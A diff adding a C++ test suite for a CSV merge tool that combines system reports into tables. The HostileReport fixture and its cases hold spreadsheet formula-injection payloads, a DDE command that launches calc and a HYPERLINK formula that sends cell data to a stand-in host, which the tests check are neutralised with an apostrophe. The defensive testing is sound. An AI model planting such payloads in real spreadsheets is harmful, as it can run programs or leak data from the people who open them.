@@ -1,0 +1,464 @@
+// The two tables and what the command answers for hostile inputs: keyed drive columns, who and
+// when, the apostrophe, the long table's fields, sizes in bytes, bounds, exit codes, and an -o
+// file that only a whole new table replaces.
+#include <gtest/gtest.h>
+
+#include <algorithm>
+#include <cerrno>
+#include <cstring>
+#include <functional>
+#include <string>
+#include <vector>
+
+#ifdef _WIN32
+#define WIN32_LEAN_AND_MEAN
+#include <windows.h>
+#else
+#include <sys/stat.h>
+#include <sys/time.h>
+#endif
+
+#include "Files.h"
+#include "Inputs.h"
+#include "Table.h"
+#include "TestUtil.h"
+
+namespace {
+
+namespace fs = std::filesystem;
+
+std::string Replace(std::string text, const std::string& from, const std::string& to) {
+  const std::size_t at = text.find(from);
+  EXPECT_NE(at, std::string::npos) << from;
+  if (at != std::string::npos) text.replace(at, from.size(), to);
+  return text;
+}
+
+std::string Fixture(const std::string& name) { return test::ReadAll(fs::path(MERGE_FIXTURES) / name); }
+
+std::size_t LineOf(const std::string& text, const std::string& needle) {
+  const std::size_t at = text.find(needle);
+  EXPECT_NE(at, std::string::npos) << needle;
+  return 1 + static_cast<std::size_t>(std::count(text.begin(), text.begin() + static_cast<std::ptrdiff_t>(at), '\n'));
+}
+
+std::vector<std::vector<std::string>> Csv(const std::string& text) {
+  std::vector<std::vector<std::string>> records;
+  std::string why;
+  EXPECT_TRUE(test::ParseCsv(text, records, why)) << why;
+  return records;
+}
+
+// The cell of a record under a column name, or "(no column)".
+std::string CellOf(const std::vector<std::vector<std::string>>& records, std::size_t row,
+                   const std::string& column) {
+  const auto& h = records.at(0);
+  const auto at = std::find(h.begin(), h.end(), column);
+  if (at == h.end() || row >= records.size()) return "(no column)";
+  return records[row].at(static_cast<std::size_t>(at - h.begin()));
+}
+
+// A report that a user who names their own volume and machine can write.
+std::string HostileReport() {
+  std::string r = Fixture("win7.txt");
+  r = Replace(r, "Machine Name : VM", "Machine Name : +cmd|' /C calc'!A0");
+  r = Replace(r, "\t\t Volume Name: \r\n", "\t\t Volume Name: =HYPERLINK(\"http://x/?\"&A1)\r\n");
+  r = Replace(r, "\t\t Volume Name: \r\n", "\t\t Volume Name: @SUM(1)\r\n");
+  r = Replace(r, "\t Path: ", "\t Path: -2+3 ");
+  r = Replace(r, "\t Current: ", "\t Current: \t=1 ");
+  return r;
+}
+
+TEST(WideTable, CellsThatLookLikeFormulasGetAnApostropheUnlessRaw) {
+  test::TempDir dir;
+  test::WriteAll(dir / "=cmd.txt", HostileReport());
+  struct Case { const char* column; const char* guarded; const char* raw; };
+  const Case cases[] = {
+      {"File", "'=cmd.txt", "=cmd.txt"},
+      {"Machine", "'+cmd|' /C calc'!A0", "+cmd|' /C calc'!A0"},
+      {"General/Windows Network/Machine Name", "'+cmd|' /C calc'!A0", "+cmd|' /C calc'!A0"},
+      {"Disk/C:/Volume Name", "'=HYPERLINK(\"http://x/?\"&A1)", "=HYPERLINK(\"http://x/?\"&A1)"},
+      {"Disk/Z:/Volume Name", "'@SUM(1)", "@SUM(1)"},
+      {"Environment/Directory/Path", "'-2+3 C:\\windows\\system32;C:\\windows;C:\\windows\\system32\\wbem;"
+                                     "C:\\windows\\system32\\WindowsPowershell\\v1.0 ",
+       "-2+3 C:\\windows\\system32;C:\\windows;C:\\windows\\system32\\wbem;"
+       "C:\\windows\\system32\\WindowsPowershell\\v1.0 "},
+      {"Environment/Directory/Current", "'\t=1 C:\\", "\t=1 C:\\"},
+      {"General/OS Version", "Windows 6.1 (Build 7601) Service Pack 1", "Windows 6.1 (Build 7601) Service Pack 1"},
+  };
+  std::string out, err;
+  ASSERT_EQ(test::Run({dir.Path().string()}, out, err), 0) << err;
+  const auto guarded = Csv(out);
+  ASSERT_EQ(test::Run({"--raw", dir.Path().string()}, out, err), 0) << err;
+  const auto raw = Csv(out);
+  for (const Case& c : cases) {
+    EXPECT_EQ(CellOf(guarded, 1, c.column), c.guarded) << c.column;
+    EXPECT_EQ(CellOf(raw, 1, c.column), c.raw) << c.column << " with --raw";
+  }
+  // The long table is for databases: always raw.
+  ASSERT_EQ(test::Run({"--long", dir.Path().string()}, out, err), 0) << err;
+  const auto rows = Csv(out);
+  bool seen = false;
+  for (const auto& row : rows) {
+    EXPECT_EQ(row.at(0).front(), row == rows[0] ? 'F' : '=') << "File field";
+    if (row.at(6) == "Volume Name" && row.at(5) == "C:") {
+      EXPECT_EQ(row.at(8), "=HYPERLINK(\"http://x/?\"&A1)");
+      EXPECT_EQ(row.at(1), "+cmd|' /C calc'!A0");
+      seen = true;
+    }
+  }
+  EXPECT_TRUE(seen) << out;
+  // A guarded cell still quotes what it must: the apostrophe comes inside the quotes.
+  std::string field;
+  merge::AppendCsvField(field, "=\"a\",b ", true);
+  EXPECT_EQ(field, "\"'=\"\"a\"\",b \"");
+  field.clear();
+  merge::AppendCsvField(field, "\tx", true);
+  EXPECT_EQ(field, "'\tx");
+}
+
+TEST(WideTable, DrivesAreKeyedByLetterInLetterOrderAcrossReports) {
+  test::TempDir dir;
+  const std::string win7 = Fixture("win7.txt");  // C: and Z:
+  // Only D:, with figures of its own; and only A:, which must still come first.
+  std::string d = Replace(win7, "-Drive: C:\\ (Fixed Disk)", "-Drive: D:\\ (Network Drive)");
+  d = Replace(d, "Bytes Free 74.12 GB", "Bytes Free 1.50 TB");
+  d = d.substr(0, d.find("-Drive: Z:\\")) + d.substr(d.find("\r\n---", d.find("-Drive: Z:\\")) + 2);
+  std::string a = win7.substr(0, win7.find("-Drive: C:\\")) + "-Drive: A:\\ (Removable Media)\r\n\r\n" +
+                  win7.substr(win7.find("---", win7.find("-Drive: Z:\\")));
+  test::WriteAll(dir / "1.txt", win7);
+  test::WriteAll(dir / "2.txt", d);
+  test::WriteAll(dir / "3.txt", a);
+  std::string out, err;
+  ASSERT_EQ(test::Run({dir.Path().string()}, out, err), 0) << err;
+  const auto records = Csv(out);
+  std::vector<std::string> drives;
+  for (const std::string& column : records.at(0)) {
+    if (column.rfind("Disk/", 0) == 0 && column.find('/', 5) == std::string::npos) drives.push_back(column);
+  }
+  EXPECT_EQ(drives, (std::vector<std::string>{"Disk/A:", "Disk/C:", "Disk/D:", "Disk/Z:"})) << records[0].size();
+  // Each drive's columns follow it, before the next drive.
+  const auto& h = records[0];
+  const auto at = [&](const std::string& c) { return std::find(h.begin(), h.end(), c) - h.begin(); };
+  EXPECT_LT(at("Disk/C:/Bytes Quota"), at("Disk/D:"));
+  EXPECT_LT(at("Disk/D:/Bytes Quota"), at("Disk/Z:"));
+  EXPECT_EQ(CellOf(records, 1, "Disk/C:"), "Fixed Disk");
+  EXPECT_EQ(CellOf(records, 2, "Disk/C:"), "");
+  EXPECT_EQ(CellOf(records, 2, "Disk/D:"), "Network Drive");
+  EXPECT_EQ(CellOf(records, 2, "Disk/D:/Bytes Free"), "1.50 TB");
+  EXPECT_EQ(CellOf(records, 1, "Disk/C:/Bytes Free"), "74.12 GB");
+  EXPECT_EQ(CellOf(records, 3, "Disk/A:"), "Removable Media");
+  EXPECT_EQ(CellOf(records, 3, "Disk/Z:/Bytes Free"), "");
+  EXPECT_EQ(CellOf(records, 1, "Disk/C:/Volume Flags"),
+            "File Case Is Preserved. | Security Is Preserved And Enforced.");
+}
+
+TEST(WideTable, ReportTimeIsTheFilesLastWriteTimeInUtc) {
+  const std::pair<std::int64_t, const char*> times[] = {
+      {0, "1970-01-01T00:00:00Z"},
+      {1797502920, "2026-12-17T10:22:00Z"},
+      {951868799, "2000-02-29T23:59:59Z"},
+      {4107542400, "2100-03-01T00:00:00Z"},
+      {-1, "1969-12-31T23:59:59Z"},
+  };
+  for (const auto& [seconds, text] : times) EXPECT_EQ(merge::FormatUtc(seconds), text) << seconds;
+
+  test::TempDir dir;
+  test::WriteAll(dir / "pc.txt", Fixture("win7.txt"));
+#ifndef _WIN32
+  const timeval stamp[2] = {{1797502920, 0}, {1797502920, 0}};
+  ASSERT_EQ(utimes((dir / "pc.txt").c_str(), stamp), 0);
+#endif
+  std::string out, err;
+  ASSERT_EQ(test::Run({dir / "pc.txt"}, out, err), 0) << err;
+  const auto records = Csv(out);
+  EXPECT_EQ(CellOf(records, 1, "Machine"), "VM");
+#ifndef _WIN32
+  EXPECT_EQ(CellOf(records, 1, "Report Time"), "2026-12-17T10:22:00Z");
+#else
+  EXPECT_EQ(CellOf(records, 1, "Report Time").size(), 20u);
+#endif
+}
+
+TEST(LongTable, OneRowPerFactWithKeySeqAndBytes) {
+  test::TempDir dir;
+  std::string report = Fixture("win7.txt");
+  report = Replace(report, "\t\t Volume Name: \r\n", "\t\t Volume Name: a, \"b\"\r\n");
+  test::WriteAll(dir / "pc.txt", report);
+  test::WriteAll(dir / "cut.txt", report.substr(0, report.size() / 2));
+  std::string out, err;
+  ASSERT_EQ(test::Run({"--long", dir / "pc.txt", dir / "cut.txt"}, out, err), 1) << err;
+  EXPECT_NE(err.find("cut.txt: line "), std::string::npos) << err;
+  // The rows as written: an empty text field is quoted (an empty text in a database), an empty
+  // Bytes is not (NULL).
+  const std::string time = Csv(out).at(1).at(2);
+  const std::string p = "pc.txt,VM," + time + ",";
+  const char* expected[] = {
+      "General,OS Version,\"\",\"\",1,Windows 6.1 (Build 7601) Service Pack 1,\r\n",
+      "General,Memory Information,\"\",Total Physical Memory,1,23.54 GB,25275882537\r\n",
+      "Disk,Drive,C:,\"\",1,Fixed Disk,\r\n",
+      "Disk,Drive,C:,Volume Name,1,\"a, \"\"b\"\"\",\r\n",
+      "Disk,Drive,C:,Volume Flags,1,File Case Is Preserved.,\r\n",
+      "Disk,Drive,C:,Volume Flags,2,Security Is Preserved And Enforced.,\r\n",
+      "Disk,Drive,C:,Bytes Total,1,251.97 GB,270550727393\r\n",
+      "Disk,Drive,Z:,Volume Name,1,\"\",\r\n",
+      "Socket,Local Machine,\"\",Address List,1,(# 0) 192.0.2.2,\r\n",
+  };
+  for (const char* row : expected) {
+    EXPECT_NE(out.find("\r\n" + p + row), std::string::npos) << row;
+  }
+  EXPECT_EQ(out.rfind("File,Machine,Report Time,Category,Block,Key,Label,Seq,Value,Bytes\r\n", 0), 0u);
+  // Nothing of the cut report, not even its first rows.
+  EXPECT_EQ(out.find("cut.txt"), std::string::npos);
+}
+
+TEST(LongTable, SizesInBytesAsFarAsTheReportsRoundingAllows) {
+  struct Case { const char* category; const char* key; const char* label; const char* value; bool size; std::int64_t bytes; };
+  const char* mem = "Memory Information";
+  const Case cases[] = {
+      {"General", "", "Total Physical Memory", "23.54 GB", true, 25275882537},
+      {"General", "", "Used Memory", "323.59 MB", true, 339308708},
+      {"General", "", "Free Memory", "512 B", true, 512},
+      {"General", "", "Total Physical Memory", "512.00 B", true, 512},
+      {"General", "", "Free Memory", "0 B", true, 0},
+      {"General", "", "Used Memory", "-5 B", true, -5},
+      {"Disk", "C:", "Bytes Total", "1,023.50 KB", true, 1048064},
+      {"Disk", "C:", "Bytes Free", "251.97 GB", true, 270550727393},
+      {"Disk", "C:", "Bytes Used", "2.00 TB", true, 2199023255552},
+      {"Disk", "C:", "Bytes Quota", "1.50 PB", true, 1688849860263936},
+      {"Disk", "C:", "Bytes Total", "2,048.00 PB", true, 2305843009213693952},
+      {"Disk", "C:", "Bytes Total", "8,192.00 PB", false, 0},  // beyond a bigint
+      {"Disk", "C:", "Bytes Total", "12.34 XB", false, 0},
+      {"Disk", "C:", "Bytes Total", "12.34GB", false, 0},
+      {"Disk", "C:", "Bytes Total", "N/A", false, 0},
+      {"Disk", "C:", "Bytes Total", ".5 GB", false, 0},
+      {"Disk", "C:", "Bytes Total", "5. GB", false, 0},
+      {"Disk", "C:", "Bytes Total", "", false, 0},
+      {"Disk", "C:", "Volume Name", "5.00 GB", false, 0},       // a label, not a size
+      {"General", "", "Granularity", "64K", false, 0},
+      {"Disk", "", "Bytes Total", "5.00 GB", false, 0},       // not a drive block
+  };
+  for (const Case& c : cases) {
+    const std::string block = c.key[0] != '\0' ? "Drive" : mem;
+    int note = -1;
+    const merge::Fact fact{c.category, block, c.key, c.label, c.value, "", 1, &note};
+    std::int64_t bytes = -42;
+    EXPECT_EQ(merge::SizeInBytes(fact, bytes), c.size) << c.label << " " << c.value;
+    if (c.size) {
+      EXPECT_EQ(bytes, c.bytes) << c.label << " " << c.value;
+    }
+  }
+}
+
+TEST(WideTable, MoreColumnsThanASpreadsheetHoldsIsNotWritten) {
+  test::TempDir dir;
+  std::string lines;
+  for (int i = 0; i < 16400; ++i) lines += "\t Extra " + std::to_string(i) + " : x\r\n";
+  test::WriteAll(dir / "a.txt", Fixture("win7.txt"));
+  test::WriteAll(dir / "b.txt", Replace(Fixture("win7.txt"), "\t Revision", lines + "\t Revision"));
+  test::WriteAll(dir / "fleet.csv", "yesterday\r\n");
+  std::string out, err;
+  EXPECT_EQ(test::Run({"-o", dir / "fleet.csv", dir.Path().string()}, out, err), 2);
+  EXPECT_NE(err.find("b.txt the table would have more than 16,384 columns"), std::string::npos) << err;
+  EXPECT_NE(err.find("--long"), std::string::npos) << err;
+  EXPECT_EQ(test::ReadAll(dir / "fleet.csv"), "yesterday\r\n");
+  // The long table takes it.
+  EXPECT_EQ(test::Run({"--long", dir.Path().string()}, out, err), 0) << err;
+  EXPECT_NE(out.find(",General,Processor,\"\",Extra 16399,1,x,\r\n"), std::string::npos);
+}
+
+// Every hostile input a shared report folder can hold, beside a good report, each with the exit
+// code and the message the command gives, and what becomes of yesterday's table.
+TEST(Hostile, EachInputGetsItsExitCodeAndMessage) {
+  const std::string good = Fixture("win7.txt");
+  std::string forty;  // a flags cell of 40,000 characters
+  for (int i = 0; i < 4; ++i) forty += "\t\t " + std::string(10000, 'x') + "\r\n";
+  std::string drives;  // every letter but C and Z before Z; one more after Z is the 27th
+  for (char letter : std::string("ABDEFGHIJKLMNOPQRSTUVWXY")) {
+    drives += std::string("-Drive: ") + letter + ":\\ (CD-ROM Drive)\r\n";
+  }
+  std::string drives27 = Replace(good, "-Drive: Z:\\", drives + "-Drive: Z:\\");
+  drives27.insert(drives27.find("\r\n[Miscellaneous") - 69, "-Drive: B:\\\r\n");
+  const std::size_t misc = LineOf(good, "[Miscellaneous");
+
+  struct Case {
+    const char* name;
+    std::function<std::vector<std::string>(const test::TempDir&)> setup;  // the paths to merge
+    int exit;
+    std::string message;  // part of standard error; empty: nothing on it
+    bool replaced;        // whether yesterday's table gave way to a new one
+  };
+  const auto beside = [&](std::string text) {
+    return [&good, text](const test::TempDir& d) {
+      fs::create_directory(d.Path() / "in");
+      test::WriteAll(d.Path() / "in" / "a.txt", good);
+      test::WriteAll(d.Path() / "in" / "b.txt", text);
+      return std::vector<std::string>{(d.Path() / "in").string()};
+    };
+  };
+  const std::vector<Case> cases = {
+      {"formula cells", beside(HostileReport()), 0, "", true},
+      {"drive letter twice", beside(Replace(good, "-Drive: Z:\\", "-Drive: C:\\")), 1,
+       "b.txt: line " + std::to_string(LineOf(good, "-Drive: Z:")) + ": drive C: comes twice: not a Corvale report; skipped",
+       true},
+      {"drive letter outside A to Z", beside(Replace(good, "-Drive: Z:\\", "-Drive: 9:\\")), 1,
+       "b.txt: line " + std::to_string(LineOf(good, "-Drive: Z:")) + ": drive letter outside A to Z: not a Corvale report; skipped",
+       true},
+      {"27 drive blocks", beside(drives27), 1,
+       "b.txt: line " + std::to_string(misc + 24 - 1) + ": more than 26 drive blocks: not a Corvale report; skipped", true},
+      {"a cell of 40,000 characters", beside(Replace(good, "\t Volume Flags:\r\n", "\t Volume Flags:\r\n" + forty)), 1,
+       "b.txt: line " + std::to_string(LineOf(good, "\t Volume Flags:") + 4) +
+           ": the cell Disk/C:/Volume Flags would hold more than 32,767 characters: not a Corvale report; skipped",
+       true},
+      {"cut-short file", beside(good.substr(0, good.size() - 100)), 1,
+       "b.txt: line " + std::to_string(std::count(good.begin(), good.end() - 100, '\n') + 1) + ": ", true},
+      {"missing path",
+       [](const test::TempDir& d) { return std::vector<std::string>{d / "no-such-share"}; }, 2,
+#ifdef _WIN32
+       "no-such-share: ",
+#else
+       std::string("no-such-share: ") + std::strerror(ENOENT) + "; skipped",
+#endif
+       false},
+      {"empty folder",
+       [](const test::TempDir& d) {
+         fs::create_directory(d.Path() / "empty");
+         test::WriteAll(d.Path() / "empty" / "notes.csv", "not a report");
+         return std::vector<std::string>{d / "empty"};
+       },
+       2, "empty: no *.txt report in this folder; skipped", false},
+      {"nothing but a bad report", [](const test::TempDir& d) {
+         test::WriteAll(d / "junk.txt", "junk\r\n");
+         return std::vector<std::string>{d / "junk.txt"};
+       },
+       2, "no report merged; ", false},
+#ifndef _WIN32
+      {"FIFO", [](const test::TempDir& d) {
+         // Opened for reading, a FIFO waits for a writer that never comes.
+         EXPECT_EQ(mkfifo((d / "pipe.txt").c_str(), 0600), 0);
+         return std::vector<std::string>{d / "pipe.txt"};
+       },
+       2, "pipe.txt: a FIFO, not a plain file; skipped", false},
+      {"FIFO in a folder", [&good](const test::TempDir& d) {
+         fs::create_directory(d.Path() / "in");
+         test::WriteAll(d.Path() / "in" / "a.txt", good);
+         EXPECT_EQ(mkfifo((d.Path() / "in" / "pipe.txt").c_str(), 0600), 0);
+         return std::vector<std::string>{(d.Path() / "in").string()};
+       },
+       1, "pipe.txt: a FIFO, not a plain file; skipped", true},
+#endif
+      {"output that cannot be written", [&good](const test::TempDir& d) {
+         test::WriteAll(d / "a.txt", good);
+         fs::remove(d.Path() / "fleet.csv");
+         fs::create_directory(d.Path() / "fleet.csv");
+         return std::vector<std::string>{d / "a.txt"};
+       },
+       2, "fleet.csv: not written: ", false},
+  };
+  for (const Case& c : cases) {
+    test::TempDir dir;
+    test::WriteAll(dir / "fleet.csv", "yesterday\r\n");
+    std::vector<std::string> args = {"-o", dir / "fleet.csv"};
+    const std::vector<std::string> paths = c.setup(dir);
+    args.insert(args.end(), paths.begin(), paths.end());
+    std::string out, err;
+    EXPECT_EQ(test::Run(args, out, err), c.exit) << c.name << ": " << err;
+    if (c.message.empty()) {
+      EXPECT_EQ(err, "") << c.name;
+    } else {
+      EXPECT_NE(err.find(c.message), std::string::npos) << c.name << ": " << err;
+    }
+    EXPECT_EQ(out, "") << c.name;
+    if (fs::is_directory(dir.Path() / "fleet.csv")) continue;
+    const std::string table = test::ReadAll(dir / "fleet.csv");
+    if (c.replaced) {
+      const auto records = Csv(table);
+      ASSERT_GE(records.size(), 2u) << c.name;
+      EXPECT_EQ(records[1][0], "a.txt") << c.name;
+    } else {
+      EXPECT_EQ(table, "yesterday\r\n") << c.name;
+    }
+    // No new file is left beside it.
+    std::size_t files = 0;
+    for (const auto& entry : fs::directory_iterator(dir.Path())) files += entry.is_regular_file() ? 1 : 0;
+    EXPECT_LE(files, 2u) << c.name;
+  }
+}
+
+#ifdef _WIN32
+// On Windows a table open in a spreadsheet cannot be replaced: the merge says so and leaves it.
+TEST(Output, TargetHeldOpenElsewhereIsLeftAsItWas) {
+  test::TempDir dir;
+  test::WriteAll(dir / "a.txt", Fixture("win7.txt"));
+  test::WriteAll(dir / "fleet.csv", "yesterday\r\n");
+  const HANDLE held = CreateFileW((dir.Path() / "fleet.csv").c_str(), GENERIC_READ, 0, nullptr,
+                                  OPEN_EXISTING, FILE_ATTRIBUTE_NORMAL, nullptr);
+  ASSERT_NE(held, INVALID_HANDLE_VALUE);
+  std::string out, err;
+  EXPECT_EQ(test::Run({"-o", dir / "fleet.csv", dir / "a.txt"}, out, err), 2);
+  CloseHandle(held);
+  EXPECT_NE(err.find("fleet.csv: not written: "), std::string::npos) << err;
+  EXPECT_EQ(test::ReadAll(dir / "fleet.csv"), "yesterday\r\n");
+  std::size_t files = 0;
+  for (const auto& entry : fs::directory_iterator(dir.Path())) files += entry.is_regular_file() ? 1 : 0;
+  EXPECT_EQ(files, 2u) << "a new file was left beside it";
+}
+#endif
+
+// A folder is read in batches of the next names: whatever the batch, every *.txt file comes
+// once, in name order, and nothing else does.
+TEST(Inputs, FoldersGiveTheirReportsInNameOrderInAnyBatchSize) {
+  test::TempDir dir;
+  fs::create_directory(dir.Path() / "a");
+  fs::create_directory(dir.Path() / "a" / "sub.txt");
+  fs::create_directory(dir.Path() / "empty");
+  for (const char* name : {"pc-10.txt", "PC-02.TXT", "pc-03.txt", "a.Txt", "notes.csv", "z.txt", "m.txt", "txt"}) {
+    test::WriteAll(dir.Path() / "a" / name, "x");
+  }
+  test::WriteAll(dir / "one.txt", "x");
+  const std::vector<std::string> named = {dir / "a", dir / "empty", dir / "one.txt", dir / "a"};
+  const std::vector<std::string> folder = {"PC-02.TXT", "a.Txt", "m.txt", "pc-03.txt", "pc-10.txt", "z.txt"};
+  std::vector<std::string> expected = folder;
+  expected.push_back("one.txt");
+  expected.insert(expected.end(), folder.begin(), folder.end());
+  for (std::size_t batch : {1, 2, 3, 5, 6, 8192}) {
+    std::FILE* err = std::tmpfile();
+    merge::InputWalker walker(named, err, batch);
+    std::vector<std::string> got;
+    while (walker.Next()) {
+      got.push_back(walker.FileName());
+      EXPECT_TRUE(fs::is_regular_file(fs::path(walker.NativePath()))) << walker.Shown();
+    }
+    EXPECT_EQ(got, expected) << "batch " << batch;
+    EXPECT_TRUE(walker.SomeSkipped()) << "batch " << batch;
+    std::fclose(err);
+  }
+}
+
+TEST(Merge, ExitCodesHelpAndVersion) {
+  std::string out, err;
+  EXPECT_EQ(test::Run({"--help"}, out, err), 0);
+  EXPECT_NE(out.find("--long"), std::string::npos);
+  EXPECT_NE(out.find("apostrophe"), std::string::npos);
+  EXPECT_EQ(test::Run({"--version"}, out, err), 0);
+  EXPECT_EQ(out.rfind("corvale-merge 1.", 0), 0u) << out;
+  test::TempDir dir;
+  test::WriteAll(dir / "a.txt", Fixture("win7.txt"));
+  fs::create_directory(dir.Path() / "empty");
+  // A good report beside an empty folder: the folder is named, the report merged.
+  EXPECT_EQ(test::Run({dir / "a.txt", dir / "empty"}, out, err), 1);
+  EXPECT_NE(err.find("no *.txt report"), std::string::npos) << err;
+  EXPECT_EQ(Csv(out).size(), 2u);
+  EXPECT_EQ(test::Run({dir / "a.txt"}, out, err), 0);
+  EXPECT_EQ(err, "");
+  // The long table, written as it goes, still leaves yesterday's file when nothing is merged.
+  test::WriteAll(dir / "facts.csv", "yesterday\r\n");
+  test::WriteAll(dir / "junk.txt", "junk\r\n");
+  EXPECT_EQ(test::Run({"--long", "-o", dir / "facts.csv", dir / "junk.txt"}, out, err), 2);
+  EXPECT_NE(err.find("no report merged; "), std::string::npos) << err;
+  EXPECT_EQ(test::ReadAll(dir / "facts.csv"), "yesterday\r\n");
+  EXPECT_EQ(test::Run({"--long", dir / "junk.txt", dir / "empty"}, out, err), 2);
+  EXPECT_EQ(out, "") << "a header without rows";
+}
+
+}  // namespace
